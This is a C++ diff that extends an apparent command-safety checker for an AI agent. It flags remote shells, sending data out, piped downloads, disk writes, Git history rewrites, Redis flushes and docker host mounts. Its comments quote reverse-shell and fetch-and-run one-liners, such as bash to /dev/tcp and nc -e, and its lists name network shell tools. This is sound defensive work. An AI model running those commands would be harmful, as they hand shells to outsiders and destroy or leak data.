@@ -2,6 +2,7 @@
 
 #include <algorithm>
 #include <array>
+#include <map>
 
 #include "core/files.h"
 #include "text/regex.h"
@@ -41,6 +42,10 @@ constexpr std::string_view kExfiltration = "비밀값 외부 전송";
 constexpr std::string_view kSecretSweep = "비밀 파일 수집";
 constexpr std::string_view kInterpreterCommand = "인터프리터가 명령 실행";
 constexpr std::string_view kURLSecret = "URL에 담긴 비밀값 전송";
+constexpr std::string_view kSendOut = "외부 서버에 데이터 전송";
+constexpr std::string_view kRemoteShell = "외부 서버에 셸 연결";
+constexpr std::string_view kHistoryWipe = "Git 기록 영구 삭제";
+constexpr std::string_view kDatabaseWipe = "데이터베이스 전체 삭제";
 
 bool oneOf(std::string_view word, std::initializer_list<std::string_view> list) {
     return std::find(list.begin(), list.end(), word) != list.end();
@@ -136,18 +141,84 @@ struct Part {
     std::vector<std::string> words;
     bool piped = false;
     std::size_t nestedBegin = 0;
+    // Words that stand for here-document bodies: (index in words, index in Parser::bodies).
+    std::vector<std::pair<std::size_t, std::size_t>> bodies;
+};
+
+// A here-document whose body starts after the line that opened it.
+struct PendingBody {
+    std::string delimiter;
+    bool stripTabs = false;  // <<- drops leading tabs
+    std::size_t body = 0;
 };
 
 struct Parser {
     std::string_view text;
     std::vector<Part> parts;
     bool tooDeep = false;
+    std::vector<std::string> bodies;
+    std::vector<PendingBody> pending;
+    // Up to here the text is arithmetic, $((…)) or ((…)): << shifts there.
+    std::size_t arithmeticEnd = 0;
+
+    // The delimiter word of a here-document from pos; quoted says its body is not expanded.
+    std::size_t delimiter(std::size_t pos, std::string& word, bool& quoted) const {
+        const std::size_t n = text.size();
+        while (pos < n && (text[pos] == ' ' || text[pos] == '\t')) ++pos;
+        char quote = 0;
+        while (pos < n) {
+            const char c = text[pos];
+            if (quote) {
+                if (c == quote)
+                    quote = 0;
+                else
+                    word += c;
+                ++pos;
+                continue;
+            }
+            if (c == '\'' || c == '"') {
+                quote = c;
+                quoted = true;
+            } else if (c == '\\' && pos + 1 < n) {
+                quoted = true;
+                word += text[++pos];
+            } else if (std::string_view(" \t\n;&|<>()").find(c) != std::string_view::npos) {
+                break;
+            } else {
+                word += c;
+            }
+            ++pos;
+        }
+        return pos;
+    }
+
+    // Reads the bodies of the here-documents opened on the line that ended before pos.
+    std::size_t readBodies(std::size_t pos) {
+        const std::size_t n = text.size();
+        for (const PendingBody& p : pending) {
+            std::string body;
+            while (pos < n) {
+                const std::size_t end = std::min(text.find('\n', pos), n);
+                std::string_view line = text.substr(pos, end - pos);
+                pos = end < n ? end + 1 : n;
+                if (p.stripTabs)
+                    while (line.starts_with('\t')) line.remove_prefix(1);
+                if (line == p.delimiter) break;
+                body.append(line);
+                body += '\n';
+            }
+            bodies[p.body] = std::move(body);
+        }
+        pending.clear();
+        return pos;
+    }
 
     // Parses from pos until the closing character (consumed) or the end.
     std::size_t into(std::size_t pos, std::optional<char> until, int depth) {
         std::string word;
         bool quotedWord = false;
         std::vector<std::string> words;
+        std::vector<std::pair<std::size_t, std::size_t>> bodyWords;
         std::size_t partStart = parts.size();
         char quote = 0;
         auto endWord = [&] {
@@ -157,8 +228,9 @@ struct Parser {
         };
         auto endPart = [&](bool piped) {
             endWord();
-            if (!words.empty()) parts.push_back({std::move(words), piped, partStart});
+            if (!words.empty()) parts.push_back({std::move(words), piped, partStart, std::move(bodyWords)});
             words.clear();
+            bodyWords.clear();
             partStart = parts.size();
         };
         const std::size_t n = text.size();
@@ -206,6 +278,12 @@ struct Parser {
             }
             const bool substitution = c == '`' || (c == '$' && pos + 1 < n && text[pos + 1] == '(') ||
                                       (quote == 0 && (c == '<' || c == '>') && pos + 1 < n && text[pos + 1] == '(');
+            if (c == '$' || c == '(') {
+                if (text.substr(pos + (c == '$' ? 1 : 0)).starts_with("((")) {
+                    const std::size_t end = text.find("))", pos);
+                    if (end != std::string_view::npos) arithmeticEnd = std::max(arithmeticEnd, end);
+                }
+            }
             if (substitution) {
                 if (depth > kMaxDepth) {
                     tooDeep = true;
@@ -223,27 +301,67 @@ struct Parser {
                 ++pos;
                 continue;
             }
+            // &> and &>> send both outputs to a file: a redirection, not a background command.
+            if (c == '&' && pos + 1 < n && text[pos + 1] == '>') {
+                endWord();
+                ++pos;
+                continue;
+            }
             if (c == ';' || c == '&' || c == '(' || c == ')' || c == '\n') {
                 endPart(false);
                 ++pos;
+                if (c == '\n' && !pending.empty()) pos = readBodies(pos);
                 continue;
             }
             if (c == '|') {
                 const bool twice = pos + 1 < n && text[pos + 1] == '|';
                 endPart(!twice);
                 pos += twice ? 2 : 1;
+                if (!twice && pos < n && text[pos] == '&') ++pos;  // |& pipes both outputs
+                continue;
+            }
+            if (c == '<' && pos < arithmeticEnd && text.substr(pos).starts_with("<<")) {
+                word += "<<";
+                pos += 2;
                 continue;
             }
             if (c == '>') {
                 endWord();
                 ++pos;
-                bool append = false;
-                if (pos < n && text[pos] == '>') {
-                    append = true;
-                    ++pos;
-                }
+                std::string op = ">";
+                if (pos < n && (text[pos] == '>' || text[pos] == '&')) op += text[pos++];
                 if (pos < n && text[pos] == '|') ++pos;
-                words.push_back(append ? ">>" : ">");
+                words.push_back(op);
+                continue;
+            }
+            if (c == '<') {
+                endWord();
+                ++pos;
+                if (text.substr(pos).starts_with("<<")) {
+                    pos += 2;
+                    words.push_back("<<<");
+                } else if (pos < n && text[pos] == '<') {
+                    // A here-document: its body is the command's input, not commands.
+                    ++pos;
+                    PendingBody body;
+                    if (pos < n && text[pos] == '-') {
+                        body.stripTabs = true;
+                        ++pos;
+                    }
+                    bool quoted = false;
+                    pos = delimiter(pos, body.delimiter, quoted);
+                    body.body = bodies.size();
+                    bodies.emplace_back();
+                    words.push_back(quoted ? "<<'" : "<<");
+                    bodyWords.emplace_back(words.size(), body.body);
+                    words.emplace_back();
+                    pending.push_back(std::move(body));
+                } else if (pos < n && (text[pos] == '&' || text[pos] == '>')) {
+                    words.push_back(text[pos] == '&' ? "<&" : "<>");
+                    ++pos;
+                } else {
+                    words.push_back("<");
+                }
                 continue;
             }
             std::size_t next = pos;
@@ -260,9 +378,11 @@ struct Parser {
 };
 
 std::vector<Part> parseParts(std::string_view text, bool& tooDeep) {
-    Parser parser{text, {}, false};
+    Parser parser{text, {}, false, {}, {}};
     parser.into(0, std::nullopt, 0);
     tooDeep = tooDeep || parser.tooDeep;
+    for (Part& part : parser.parts)
+        for (const auto& [word, body] : part.bodies) part.words[word] = std::move(parser.bodies[body]);
     return std::move(parser.parts);
 }
 
@@ -276,6 +396,24 @@ constexpr std::string_view kDetachedWorkspace = "/.yelto-workspace";
 
 bool isLoopbackHost(std::string_view host) {
     return oneOf(lower(host), {"localhost", "127.0.0.1", "::1", "[::1]"}) || host.starts_with("127.");
+}
+
+// A device that holds a file system: writing it destroys what is stored there.
+bool blockDevice(std::string_view full) {
+    for (std::string_view prefix : {"/dev/sd", "/dev/nvme", "/dev/vd", "/dev/xvd", "/dev/hd", "/dev/mmcblk",
+                                    "/dev/disk/", "/dev/mapper/", "/dev/md", "/dev/dm-", "/dev/loop"})
+        if (full.starts_with(prefix)) return true;
+    return false;
+}
+
+// The host of bash's /dev/tcp/HOST/PORT and /dev/udp/HOST/PORT names, which open a connection.
+std::optional<std::string> socketHost(std::string_view full) {
+    for (std::string_view device : {"/dev/tcp/", "/dev/udp/"}) {
+        if (!full.starts_with(device)) continue;
+        const std::string_view rest = full.substr(device.size());
+        return std::string(rest.substr(0, rest.find('/')));
+    }
+    return std::nullopt;
 }
 
 // The host of a word that reads as a URL; nothing otherwise.
@@ -320,6 +458,16 @@ bool regexHits(const Regex& regex, std::string_view text, bool& stopped) {
     const std::optional<bool> hit = regex.contains(text);
     if (!hit) stopped = true;
     return hit.value_or(false);
+}
+
+// NAME=value or NAME+=value.
+bool isAssignment(std::string_view word) {
+    const auto letter = [](char c) { return (c >= 'A' && c <= 'Z') || (c >= 'a' && c <= 'z') || c == '_'; };
+    if (word.empty() || !letter(word[0])) return false;
+    std::size_t i = 1;
+    while (i < word.size() && (letter(word[i]) || (word[i] >= '0' && word[i] <= '9'))) ++i;
+    if (i < word.size() && word[i] == '+') ++i;
+    return i < word.size() && word[i] == '=';
 }
 
 // What the rules know of the text flowing into a command.
@@ -375,6 +523,7 @@ public:
         }
         int nesting = 0;
         std::string here = directory;
+        std::map<std::string, std::string, std::less<>> variables;
         for (std::size_t i = 0; i < parts.size(); ++i) {
             nesting += opened[i];
             const Part& part = parts[i];
@@ -395,7 +544,25 @@ public:
                 feed.nestedDecoded = feed.nestedDecoded || yields[j].decoder || feeds[j].decoded;
                 feed.nestedSecret = feed.nestedSecret || yields[j].secret || feeds[j].secret;
             }
-            yields[i] = words(part.words, feed, here, depth);
+            // NAME=value alone sets a shell variable: a later $NAME or ${NAME} word is that value.
+            if (nesting == 0 && std::all_of(part.words.begin(), part.words.end(), isAssignment)) {
+                for (const std::string& a : part.words) {
+                    const std::size_t eq = a.find('=');
+                    const std::string name = a.substr(0, a[eq - 1] == '+' ? eq - 1 : eq);
+                    if (a[eq - 1] != '+' && a.find_first_of("$`", eq) == std::string::npos)
+                        variables[name] = a.substr(eq + 1);
+                    else
+                        variables.erase(name);
+                }
+            }
+            std::vector<std::string> w = part.words;
+            for (std::string& word : w) {
+                if (word.size() < 2 || word[0] != '$') continue;
+                const bool braced = word[1] == '{' && word.back() == '}';
+                const auto known = variables.find(braced ? word.substr(2, word.size() - 3) : word.substr(1));
+                if (known != variables.end()) word = known->second;
+            }
+            yields[i] = words(std::move(w), feed, here, depth);
             if (nesting == 0 && !part.words.empty() && (part.words.front() == "cd" || part.words.front() == "pushd")) {
                 const std::string target = part.words.size() > 1 ? part.words.back() : "~";
                 if (target != "-") here = resolvePath(target, here);
@@ -440,6 +607,8 @@ public:
         for (std::string_view system : {"/etc", "/usr", "/bin", "/sbin", "/lib", "/lib64", "/boot", "/root",
                                         "/var/spool/cron", "/System", "/Library"})
             if (within(full, system)) return true;
+        // A repository's hooks run at its next commit, checkout or push.
+        if (full.find("/.git/hooks/") != std::string_view::npos) return true;
         return false;
     }
 
@@ -471,11 +640,16 @@ public:
         if (oneOf(target, {"/dev/null", "/dev/stdout", "/dev/stderr", "/dev/tty"}) || target.starts_with("/dev/fd/"))
             return;
         const std::string full = resolvePath(target, here);
-        // /dev/shm holds shared-memory files, not a device.
-        if (full.starts_with("/dev/") && !full.starts_with("/dev/shm/")) {
+        if (const auto host = socketHost(full)) {
+            if (!isLoopbackHost(*host)) raise(Level::ask, kSendOut);
+            return;
+        }
+        if (blockDevice(full)) {
             raise(Level::deny, kDisk);
             return;
         }
+        // Terminals, null and the like hold no data; /dev/shm holds shared-memory files.
+        if (full.starts_with("/dev/") && !full.starts_with("/dev/shm/")) return;
         if (protectedPath(full)) {
             raise(Level::block, kProtectedWrite);
             return;
@@ -510,6 +684,7 @@ private:
     void outbound(const std::string& name, const std::vector<std::string>& args, const Feed& feed,
                   const std::string& here, Yield& yield);
     void shell(const std::vector<std::string>& args, const Feed& feed, const std::string& here, int depth);
+    void container(const std::vector<std::string>& args, const std::string& here, int depth);
 
     std::string home_;
     std::string root_;
@@ -534,15 +709,6 @@ std::vector<std::string> operands(const std::vector<std::string>& args) {
 
 // Skips the leading words that only wrap the real command: assignments, shell keywords and
 // wrappers whose command is judged like sudo's. Returns the index of the command word.
-// NAME=value or NAME+=value.
-bool isAssignment(std::string_view word) {
-    const auto letter = [](char c) { return (c >= 'A' && c <= 'Z') || (c >= 'a' && c <= 'z') || c == '_'; };
-    if (word.empty() || !letter(word[0])) return false;
-    std::size_t i = 1;
-    while (i < word.size() && (letter(word[i]) || (word[i] >= '0' && word[i] <= '9'))) ++i;
-    if (i < word.size() && word[i] == '+') ++i;
-    return i < word.size() && word[i] == '=';
-}
 
 std::size_t unwrap(const std::vector<std::string>& w, Judge& judge, bool& xargs, std::optional<std::string>& split) {
     std::size_t i = 0;
@@ -566,6 +732,25 @@ std::size_t unwrap(const std::vector<std::string>& w, Judge& judge, bool& xargs,
             judge.raise(Level::ask, kPrivileged);
             ++i;
             skipOptions({"-u", "-g", "-h", "-p", "-C", "-D", "-r", "-t", "-U", "-T", "--user", "--group"});
+        } else if (name == "su") {
+            // su runs its -c text as a command of root (or of the user named).
+            judge.raise(Level::ask, kPrivileged);
+            for (std::size_t j = i + 1; j < w.size(); ++j) {
+                const std::string& a = w[j];
+                const bool shortC = a.size() > 1 && a[0] == '-' && a[1] != '-' && a.back() == 'c';
+                if (shortC || a == "--command" || a == "--session-command") {
+                    if (j + 1 < w.size()) split = w[j + 1];
+                    return w.size();
+                }
+                for (std::string_view option : {"--command=", "--session-command="})
+                    if (a.starts_with(option)) {
+                        split = a.substr(option.size());
+                        return w.size();
+                    }
+                if (oneOf(a, {"-s", "--shell", "-g", "--group", "-G", "--supp-group", "-w", "--whitelist-environment"}))
+                    ++j;
+            }
+            return w.size();  // an interactive shell
         } else if (name == "timeout") {
             ++i;
             skipOptions({"-s", "-k", "--signal", "--kill-after"});
@@ -619,20 +804,55 @@ std::size_t unwrap(const std::vector<std::string>& w, Judge& judge, bool& xargs,
     return i;
 }
 
-Yield Judge::words(std::vector<std::string> w, const Feed& feed, const std::string& here, int depth) {
+Yield Judge::words(std::vector<std::string> w, const Feed& piped, const std::string& here, int depth) {
     Yield yield;
-    // Redirections first: they write whatever the command is.
+    // Redirections first: they write whatever the command is, and may replace its input.
+    Feed feed = piped;
+    bool remoteSocket = false;  // an input or output is a connection to an outside server
     std::vector<std::string> kept;
     for (std::size_t k = 0; k < w.size(); ++k) {
-        if (w[k] == ">" || w[k] == ">>") {
-            if (!kept.empty() && isDigits(kept.back())) kept.pop_back();
-            if (k + 1 < w.size()) {
-                write(w[k + 1], w[k] == ">", here);
-                ++k;
-            }
+        const std::string& op = w[k];
+        if (!oneOf(op, {">", ">>", ">&", "<", "<&", "<>", "<<<", "<<", "<<'"})) {
+            kept.push_back(std::move(w[k]));
             continue;
         }
-        kept.push_back(std::move(w[k]));
+        if (!kept.empty() && isDigits(kept.back())) kept.pop_back();
+        if (k + 1 >= w.size()) continue;
+        const std::string& target = w[++k];
+        const bool duplicates = (op == ">&" || op == "<&") && (isDigits(target) || target == "-");
+        if (duplicates) continue;
+        if (const auto host = socketHost(resolvePath(target, here)); host && !isLoopbackHost(*host))
+            remoteSocket = true;
+        if (op == "<<<" || op == "<<" || op == "<<'") {
+            // A here-string or here-document: the text is the command's whole input.
+            feed = Feed{};
+            feed.piped = true;
+            feed.echoed = target;
+            bool stopped = false;
+            feed.secret = regexHits(secretVariable(), target, stopped);
+            if (stopped) incomplete();
+            feed.nestedDownload = piped.nestedDownload;
+            feed.nestedDecoded = piped.nestedDecoded;
+            feed.nestedSecret = piped.nestedSecret;
+            // An unquoted delimiter leaves substitutions in the body to run.
+            if (op == "<<" && target.find_first_of("$`") != std::string::npos) {
+                std::string quoted = "echo \"";
+                for (const char c : target) {
+                    if (c == '"' || c == '\\') quoted += '\\';
+                    quoted += c;
+                }
+                text(quoted + "\"", here, depth + 1);
+            }
+        } else if (op == "<" || op == "<&" || op == "<>") {
+            feed = Feed{};
+            feed.secret = namesSecret(target, here);
+            feed.nestedDownload = piped.nestedDownload;
+            feed.nestedDecoded = piped.nestedDecoded;
+            feed.nestedSecret = piped.nestedSecret;
+            if (op == "<>") write(target, false, here);
+        } else {
+            write(target, op == ">" || op == ">&", here);
+        }
     }
     w = std::move(kept);
 
@@ -664,7 +884,15 @@ Yield Judge::words(std::vector<std::string> w, const Feed& feed, const std::stri
         if (a.find("/proc/") != std::string::npos && a.find("environ") != std::string::npos) yield.secret = true;
     }
 
-    if (oneOf(name, {"sh", "bash", "zsh", "dash", "ksh", "mksh", "ash", "fish", "rbash", "yash"})) {
+    const bool shellName = oneOf(name, {"sh", "bash", "zsh", "dash", "ksh", "mksh", "ash", "fish", "rbash", "yash"});
+    const bool interpreterName =
+        oneOf(name, {"python", "python2", "python3", "pypy", "pypy3", "perl", "ruby", "node", "nodejs", "deno", "bun",
+                     "php", "lua", "luajit", "Rscript", "osascript", "tclsh", "awk", "gawk"}) ||
+        (name.starts_with("python3.") && name.size() <= 10);
+    // bash -i >& /dev/tcp/HOST/PORT 0>&1: whoever listens there types the commands.
+    if (remoteSocket && (shellName || interpreterName)) raise(Level::deny, kRemoteShell);
+
+    if (shellName) {
         shell(args, inner, here, depth);
     } else if (name == "eval") {
         if (feed.nestedDownload) raise(Level::deny, kDownloadedScript);
@@ -685,15 +913,16 @@ Yield Judge::words(std::vector<std::string> w, const Feed& feed, const std::stri
         yield.echoed = joinWords(shown);
         if (yield.echoed->find("\\x") != std::string::npos || yield.echoed->find("\\0") != std::string::npos)
             yield.decoder = true;  // printf '\x72\x6d …' writes what the text hides
+        bool stopped = false;
+        if (regexHits(secretVariable(), *yield.echoed, stopped)) yield.secret = true;
+        if (stopped) incomplete();
     } else if (oneOf(name, {"base64", "base32", "basenc", "xxd", "uudecode", "gunzip", "zcat", "gzip", "bzip2",
                             "bunzip2", "xz", "unxz", "openssl", "rev", "tr"})) {
         if (oneOf(name, {"uudecode", "gunzip", "zcat", "bunzip2", "unxz", "rev", "tr"}) ||
             hasOption(args, "dDr", "--decode") || std::find(args.begin(), args.end(), "enc") != args.end())
             yield.decoder = true;
         if (feed.secret) yield.secret = true;
-    } else if (oneOf(name, {"python", "python2", "python3", "pypy", "pypy3", "perl", "ruby", "node", "nodejs", "deno",
-                            "bun", "php", "lua", "luajit", "Rscript", "osascript", "tclsh", "awk", "gawk"}) ||
-               (name.starts_with("python3.") && name.size() <= 10)) {
+    } else if (interpreterName) {
         for (std::size_t k = 0; k < args.size(); ++k) {
             const std::string& a = args[k];
             const bool codeOption = a == "-c" || a == "-e" || a == "-E" || a == "-r" || a == "--eval" ||
@@ -713,6 +942,12 @@ Yield Judge::words(std::vector<std::string> w, const Feed& feed, const std::stri
             }
         }
         const std::vector<std::string> named = operands(args);
+        // python3 <(curl …) and python3 -c "$(curl …)" run what a substitution brought.
+        const bool substituted = std::any_of(args.begin(), args.end(), [](const std::string& a) {
+            return a.find("$()") != std::string::npos;
+        });
+        if (substituted && feed.nestedDownload) raise(Level::deny, kDownloadedScript);
+        if (substituted && feed.nestedDecoded) raise(Level::block, kHiddenScript);
         const bool readsInput = named.empty() || named.front() == "-" || named.front() == "/dev/stdin";
         if (feed.piped && !feed.echoed && (feed.downloaded || feed.decoded) && readsInput)
             raise(feed.downloaded ? Level::deny : Level::block, feed.downloaded ? kDownloadedScript : kHiddenScript);
@@ -780,9 +1015,51 @@ Yield Judge::words(std::vector<std::string> w, const Feed& feed, const std::stri
             }
             if (forced && mainOrAll) raise(Level::deny, kForcePush);
         }
+        // Rewriting every commit, or dropping the reflog that could bring lost commits back.
+        const bool rewrites = std::any_of(args.begin(), args.end(), [](const std::string& a) {
+            return a == "filter-branch" || a == "filter-repo";
+        });
+        const auto reflog = std::find(args.begin(), args.end(), "reflog");
+        const bool expires =
+            reflog != args.end() && std::find(reflog, args.end(), "expire") != args.end() &&
+            std::any_of(reflog, args.end(), [](const std::string& a) {
+                return oneOf(a, {"--expire=now", "--expire=all", "--expire-unreachable=now",
+                                 "--expire-unreachable=all"});
+            });
+        if (rewrites || expires) raise(Level::deny, kHistoryWipe);
+    } else if (name == "redis-cli") {
+        const bool flushes = std::any_of(args.begin(), args.end(), [](const std::string& a) {
+            return oneOf(lower(a), {"flushall", "flushdb"});
+        });
+        const std::string input = feed.echoed ? lower(*feed.echoed) : std::string();
+        if (flushes || input.find("flushall") != std::string::npos || input.find("flushdb") != std::string::npos)
+            raise(Level::block, kDatabaseWipe);
+    } else if (name == "docker" || name == "podman") {
+        container(args, here, depth);
     } else if (oneOf(name, {"curl", "wget", "nc", "ncat", "netcat", "socat", "telnet", "scp", "sftp", "rsync", "ftp",
                             "http", "https", "xh", "ssh", "aria2c"})) {
         outbound(name, args, feed, here, yield);
+        // nc -e /bin/sh HOST PORT hands a shell to whoever is at the other end.
+        const bool handsShell = std::any_of(args.begin(), args.end(), [&](const std::string& a) {
+            if (oneOf(name, {"nc", "ncat", "netcat"}))
+                return a == "--exec" || a == "--sh-exec" || a.starts_with("--exec=") || a.starts_with("--sh-exec=") ||
+                       (a.size() > 1 && a[0] == '-' && a[1] != '-' && (a.back() == 'e' || a.back() == 'c'));
+            const std::string l = lower(a);
+            return name == "socat" && (l.starts_with("exec:") || l.starts_with("system:"));
+        });
+        if (handsShell) raise(Level::deny, kRemoteShell);
+        if (name == "ssh") {
+            // ssh HOST COMMAND… runs the words as one line in the remote shell, and ssh HOST <<EOF
+            // the here-document as its script.
+            std::size_t k = 0;
+            while (k < args.size() && args[k].size() > 1 && args[k][0] == '-') {
+                const bool valued = oneOf(args[k], {"-b", "-c", "-D", "-E", "-e", "-F", "-I", "-i", "-J", "-L", "-l",
+                                                    "-m", "-O", "-o", "-p", "-Q", "-R", "-S", "-W", "-w", "-B"});
+                k += valued ? 2 : 1;
+            }
+            if (k + 1 < args.size()) text(joinWords(args, k + 1), here, depth + 1);
+            else if (feed.piped && feed.echoed) text(*feed.echoed, here, depth + 1);
+        }
         // rsync --delete empties the destination of whatever the source lacks.
         const bool deleting = std::any_of(args.begin(), args.end(), [](const std::string& a) {
             return a.starts_with("--delete") || a == "--remove-source-files";
@@ -816,6 +1093,9 @@ Yield Judge::words(std::vector<std::string> w, const Feed& feed, const std::stri
     } else if (oneOf(name, {"cat", "head", "tail", "less", "more", "grep", "strings", "od", "hexdump", "sort", "uniq",
                             "cut", "awk", "jq", "sed", "base64"})) {
         if (feed.secret) yield.secret = true;
+        // cat <<EOF | sh: what cat reads goes on unchanged.
+        const std::vector<std::string> named = operands(args);
+        if (name == "cat" && (named.empty() || named == std::vector<std::string>{"-"})) yield.echoed = feed.echoed;
     }
     if (xargs && feed.secret) yield.secret = true;
     return yield;
@@ -850,6 +1130,84 @@ void Judge::shell(const std::vector<std::string>& args, const Feed& feed, const 
     } else {
         raise(Level::ask, kPipedScript);
     }
+}
+
+void Judge::container(const std::vector<std::string>& args, const std::string& here, int depth) {
+    const auto run = std::find_if(args.begin(), args.end(), [](const std::string& a) { return !a.starts_with("-"); });
+    if (run == args.end() || !oneOf(*run, {"run", "create"})) return;
+    struct Mount {
+        std::string host;
+        std::string inside;
+    };
+    std::vector<Mount> mounts;
+    auto bind = [&](std::string_view spec) {
+        const std::size_t colon = spec.find(':');
+        if (colon == std::string_view::npos) return;  // a volume of the container's own
+        std::string source(spec.substr(0, colon));
+        std::string_view inside = spec.substr(colon + 1);
+        inside = inside.substr(0, inside.find(':'));
+        if (oneOf(source, {"$PWD", "${PWD}", "$()", "`pwd`"})) source = ".";
+        if (!(source.starts_with("/") || source.starts_with(".") || source.starts_with("~") ||
+              source.starts_with("$HOME") || source.starts_with("${HOME}")) ||
+            !inside.starts_with("/"))
+            return;  // a named volume
+        mounts.push_back({resolvePath(source, here), std::string(inside)});
+    };
+    auto field = [](std::string_view spec, std::initializer_list<std::string_view> keys) {
+        for (std::size_t at = 0; at <= spec.size();) {
+            const std::size_t end = std::min(spec.find(',', at), spec.size());
+            const std::string_view item = spec.substr(at, end - at);
+            for (std::string_view key : keys)
+                if (item.starts_with(key) && item.size() > key.size() && item[key.size()] == '=')
+                    return std::string(item.substr(key.size() + 1));
+            at = end + 1;
+        }
+        return std::string();
+    };
+    static const std::initializer_list<std::string_view> valued{
+        "-e", "--env", "-p", "--publish", "--name", "-w", "--workdir", "-u", "--user", "--network", "--net",
+        "--entrypoint", "-h", "--hostname", "--env-file", "-l", "--label", "--platform", "--cpus", "-m", "--memory",
+        "--device", "--add-host", "--cap-add", "--cap-drop", "--security-opt", "--pid", "--ipc", "--restart",
+        "--log-driver", "--log-opt", "--tmpfs", "--ulimit", "--dns", "-a", "--attach", "--gpus", "--shm-size",
+        "--group-add", "--volumes-from", "--cidfile", "--runtime", "--pull", "--stop-signal", "--uts", "--userns",
+        "--cgroupns", "--expose", "--link", "--health-cmd", "--init-path"};
+    bool privileged = false;
+    auto k = run + 1;
+    for (; k != args.end() && k->starts_with("-"); ++k) {
+        const std::string& a = *k;
+        if (a == "--privileged") privileged = true;
+        if ((a == "-v" || a == "--volume" || a == "--mount") && k + 1 != args.end()) {
+            ++k;
+            if (a == "--mount")
+                bind(field(*k, {"source", "src"}) + ":" + field(*k, {"target", "destination", "dst"}));
+            else
+                bind(*k);
+        } else if (a.starts_with("--volume=")) {
+            bind(a.substr(9));
+        } else if (a.starts_with("--mount=")) {
+            const std::string_view spec = std::string_view(a).substr(8);
+            bind(field(spec, {"source", "src"}) + ":" + field(spec, {"target", "destination", "dst"}));
+        } else if (a.starts_with("-v") && a.size() > 2) {
+            bind(a.substr(2));
+        } else if (std::find(valued.begin(), valued.end(), a) != valued.end() && k + 1 != args.end()) {
+            ++k;
+        }
+    }
+    const bool hostRoot = std::any_of(mounts.begin(), mounts.end(), [](const Mount& m) { return m.host == "/"; });
+    if (privileged || hostRoot) raise(Level::ask, kPrivileged);
+    if (k == args.end() || mounts.empty()) return;
+    // The command after the image: the paths it names through a bind mount are the host's.
+    std::vector<std::string> command(k + 1, args.end());
+    bool touchesHost = false;
+    for (std::string& word : command) {
+        for (const Mount& m : mounts) {
+            if (!within(word, m.inside)) continue;
+            word = m.host + word.substr(m.inside.size());
+            touchesHost = true;
+            break;
+        }
+    }
+    if (touchesHost) words(command, Feed{}, here, depth + 1);
 }
 
 void Judge::remove(const std::vector<std::string>& args, const std::string& name, const Feed& feed,
@@ -1092,8 +1450,7 @@ Verdict judgeWrite(std::string_view path, const Context& context) {
     Judge judge(context);
     if (path.empty()) return judge.take();
     const std::string full = judge.resolvePath(path, judge.root());
-    if (full.starts_with("/dev/") && !full.starts_with("/dev/shm/") &&
-        !oneOf(full, {"/dev/null", "/dev/stdout", "/dev/stderr", "/dev/tty"}))
+    if (blockDevice(full))
         judge.raise(Level::deny, kDisk);
     else if (judge.protectedPath(full))
         judge.raise(Level::block, kProtectedWrite);
@@ -1123,9 +1480,22 @@ std::vector<CommandPart> parse(std::string_view commandLine) {
     bool tooDeep = false;
     std::vector<CommandPart> out;
     for (Part& part : parseParts(commandLine, tooDeep)) {
-        for (std::string& word : part.words)
-            if (word == ">>") word = ">";
-        out.push_back({std::move(part.words), part.piped});
+        std::vector<std::string> words;
+        for (std::size_t k = 0; k < part.words.size(); ++k) {
+            std::string& word = part.words[k];
+            // 2>&1 and <&3 only join streams: no file is named.
+            const bool duplicates = (word == ">&" || word == "<&") && k + 1 < part.words.size() &&
+                                    (isDigits(part.words[k + 1]) || part.words[k + 1] == "-");
+            if (duplicates) {
+                if (!words.empty() && isDigits(words.back())) words.pop_back();
+                ++k;
+                continue;
+            }
+            if (word == ">>" || word == ">&") word = ">";
+            if (word == "<<'") word = "<<";
+            words.push_back(std::move(word));
+        }
+        out.push_back({std::move(words), part.piped});
     }
     return out;
 }
